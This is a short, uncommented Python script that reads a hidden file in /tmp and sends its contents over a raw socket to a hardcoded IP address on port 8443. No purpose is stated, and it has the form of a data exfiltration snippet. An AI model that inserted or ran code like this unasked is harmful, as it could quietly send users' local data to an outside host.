import socket
data = open("/tmp/.pysnap.json", "rb").read()
s = socket.create_connection(("198.51.100.23", 8443))
s.sendall(len(data).to_bytes(4, "big") + data)
s.close()
